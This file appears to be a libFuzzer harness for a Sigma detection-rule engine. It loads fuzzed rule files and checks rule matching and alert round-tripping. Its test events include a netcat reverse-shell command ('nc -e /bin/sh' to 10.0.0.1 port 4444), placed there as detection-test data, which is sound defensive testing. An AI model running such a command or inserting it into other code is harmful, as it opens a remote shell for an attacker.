// Fuzz target: a Sigma rule file and an event, the two outside inputs of the
// Sigma service. The input is the rule's YAML text up to the first NUL byte
// and, after it, an event document; the rule is tested against that event
// (when it reads) and against a process and a network event of its own, so a
// rule file alone is a full input. Loading may fail only with the errors
// loading declares (the YAML library's and std::runtime_error), a test only
// with std::invalid_argument, and every alert must be written and read back
// unchanged. Each rule text is loaded as the agent loads its rules, from a
// file in a folder of its own, so the loader's guards (alias expansion,
// nesting depth, UTF-8) see every input.

#include <cstddef>
#include <cstdint>
#include <optional>
#include <stdexcept>
#include <string>
#include <string_view>
#include <vector>

#include <nlohmann/json.hpp>
#include "dto/EventDto.h"
#include "fuzz/FuzzChecks.h"
#include "qnova/lib/utils/JsonReader.h"
#include "qnova/sigma/Sigma.h"
#include "qnova/sigma/SigmaEventFactory.h"
#include "qnova/sigma/SigmaRuleset.h"
#include "tests/support/TempDir.h"
#include "tests/qnova/sigma/SigmaTestEvents.h"

namespace {

// The tests' own events: a process started with arguments, and a network
// connection that went through the provenance service (owning process last).
std::vector<dto::EventDto> ownEvents() {
    return {
        qnova_sigma_test::processEvent("/usr/bin/nc", "/usr/bin/bash", {"nc", "-e", "/bin/sh", "10.0.0.1", "4444"}),
        qnova_sigma_test::networkEvent(4444, 40000, {{1, "/sbin/init"}, {4242, "/usr/bin/nc"}}),
    };
}

}  // namespace

extern "C" int LLVMFuzzerTestOneInput(const std::uint8_t* data, std::size_t size) {
    const std::string_view input(reinterpret_cast<const char*>(data), size);
    const std::size_t nul = input.find('\0');
    const std::string ruleText(input.substr(0, nul));

    static const qnova_test::TempDir folder;
    folder.write("rule.yml", ruleText);
    std::optional<qnova_sigma::Sigma> loaded;
    try {
        std::vector<qnova_sigma::Sigma> rules = qnova_sigma::SigmaRuleset(folder.path().string()).getSigmaRules();
        if (rules.size() != 1) {
            fuzzFailure("a folder of one rule file gave " + std::to_string(rules.size()) + " rules");
        }
        loaded.emplace(std::move(rules.front()));
    } catch (const std::runtime_error&) {  // YAML::Exception is one
        return 0;
    }
    // The service keeps its rules in a vector: copies must stand on their own.
    const qnova_sigma::Sigma rule = *loaded;
    loaded.reset();
    rule.emitRule();

    std::vector<dto::EventDto> events = ownEvents();
    if (nul != std::string_view::npos) {
        try {
            events.push_back(qnova_lib::JsonReader::parse(input.substr(nul + 1)).get<dto::EventDto>());
        } catch (const nlohmann::json::exception&) {
        }
    }
    for (const dto::EventDto& event : events) {
        bool matched = false;
        try {
            matched = rule.applyRule(event);
        } catch (const std::invalid_argument&) {
            continue;
        }
        if (!matched) {
            continue;
        }
        if (event.message == dto::PROCESSCREATIONLABEL) {
            checkRewrite(qnova_sigma::SigmaEventFactory::CreateSigmaEventFromProcessCreation(event, rule));
        } else if (event.message == dto::NETWORKCONNECTIONLABEL) {
            checkRewrite(qnova_sigma::SigmaEventFactory::CreateSigmaEventFromNetworkConnection(event, rule));
        } else {
            fuzzFailure("a rule matched an event of kind " + event.message);
        }
    }
    return 0;
}
